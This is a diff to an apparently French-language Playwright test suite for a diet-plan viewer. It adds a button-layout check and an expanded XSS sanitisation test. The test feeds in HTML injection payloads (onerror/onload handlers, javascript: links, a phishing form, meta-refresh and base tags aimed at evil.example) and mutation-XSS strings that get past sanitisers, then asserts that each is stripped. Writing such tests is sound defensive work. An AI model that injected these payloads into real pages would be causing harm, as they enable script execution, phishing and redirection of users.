@@ -41,6 +41,28 @@ test.describe('diet plan', () => {
       ['GET', '/index.php/corvalune/CorvaluneDietPlan/1042'],
     ]);
 
+    // The floating row: next centred, prev and back one button width plus 10 px either side.
+    await viewer.next.click();
+    await viewer.expectPart(1);
+    const row = async () => {
+      const [prev, next, back] = await Promise.all(
+        [viewer.prev, viewer.next, viewer.back].map(async (b) => (await b.boundingBox())!),
+      );
+      return { prev: prev!, next: next!, back: back!, width: page.viewportSize()!.width };
+    };
+    for (const size of [null, { width: 600, height: 800 }]) {
+      if (size) await page.setViewportSize(size);
+      const { prev, next, back, width } = await row();
+      expect(Math.abs(next.x + next.width / 2 - width / 2)).toBeLessThanOrEqual(1);
+      expect(Math.abs(next.x - prev.x - (prev.width + 10))).toBeLessThanOrEqual(1);
+      expect(Math.abs(back.x - next.x - (next.width + 10))).toBeLessThanOrEqual(1);
+      expect(prev.y).toBe(next.y);
+      expect(back.y).toBe(next.y);
+      expect(next.width).toBeGreaterThanOrEqual(44);
+    }
+    await viewer.prev.click();
+    await viewer.expectPart(0);
+
     for (let part = 1; part <= 5; part++) {
       await viewer.next.click();
       await viewer.expectPart(part);
@@ -110,14 +132,32 @@ test.describe('diet plan', () => {
     const list = (bad: string) =>
       `<ul class="print_plans_parts"><li><p>Premier</p></li>${bad}<li>Second</li></ul>`;
     const attacks = [
-      '<img src=x onerror="document.title=\'pwned\'">',
+      '<img src=x onerror="document.title=\'pwned\'">' +
+        '<b onclick="document.title=\'pwned\'" style="color:red" class="floating" id="prev">gras</b>',
       '<script>document.title="pwned"</script>',
       '<a href="javascript:document.title=\'pwned\'">lien</a><a href="https://evil.example/">ailleurs</a>',
       '<svg onload="document.title=\'pwned\'"><circle r="5"/></svg>',
-      '<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>',
+      '<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>' +
+        '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
+        '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
       '<form action="https://evil.example/"><input name="pwd"><button>Envoyer</button></form>' +
-        '<div class="floating" id="next" style="position:fixed;inset:0" onclick="x()">voile</div>',
+        '<div class="floating" id="next" style="position:fixed;inset:0" onclick="x()">voile</div>' +
+        '<details open ontoggle="document.title=\'pwned\'"><summary>s</summary></details>' +
+        '<template><img src=x onerror="document.title=\'pwned\'"></template>',
     ];
+    // Markup that a parser rewrites into something else once it is serialised and parsed again;
+    // each swallows what follows it, so it comes after the list.
+    const tails = [
+      '',
+      '<math><mtext><table><mglyph><style><img src=x onerror="document.title=\'pwned\'">',
+      '<noscript><p title="</noscript><img src=x onerror=document.title=\'pwned\'>"></noscript>',
+      '<svg></p><style><a id="</style><img src=1 onerror=document.title=\'pwned\'>">',
+    ];
+    const outside: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('evil.example') || /\/x$|\/1$/.test(new URL(r.url()).pathname))
+        outside.push(r.url());
+    });
     // Allowed formatting, and tags left unbalanced by the cleaning.
     const formatting =
       '<h3>Astuce</h3><b>gras <i>penché</b> fin</i></td><table><tr><td colspan="2">120 g<td>x';
@@ -127,7 +167,7 @@ test.describe('diet plan', () => {
         body: JSON.stringify(
           attacks.map((bad, i) => ({
             dietpl_part_type: i + 1,
-            part_container: list(bad) + (i === 5 ? formatting : ''),
+            part_container: list(bad) + (tails[i] ?? '') + (i === 5 ? formatting : ''),
           })),
         ),
       }),
@@ -144,7 +184,9 @@ test.describe('diet plan', () => {
       await expect(holder.locator('li'), id).toHaveText(['Premier', 'Second']);
       await expect(holder.locator('li[type="square"] + br'), id).toHaveCount(2);
       await expect(
-        holder.locator('script, img, a, svg, style, iframe, form, input, button'),
+        holder.locator(
+          'script, img, a, svg, math, style, iframe, form, input, button, noscript, meta, base, object, embed, details, template',
+        ),
         id,
       ).toHaveCount(0);
       const attributes = await holder.evaluate((el) =>
@@ -163,8 +205,11 @@ test.describe('diet plan', () => {
     await expect(last).toContainText('fin');
     // The page itself is untouched: one "next" button, the body shown, the title as it was.
     await expect(page.locator('#next')).toHaveCount(1);
+    await expect(page.locator('#prev')).toHaveCount(1);
     await expect(page.locator('body')).toBeVisible();
     expect(await page.title()).toBe(title);
+    await expect(page.locator('base, meta[http-equiv="refresh"]')).toHaveCount(0);
+    expect(outside).toEqual([]);
     await viewer.prev.click();
     await viewer.expectPart(4);
   });
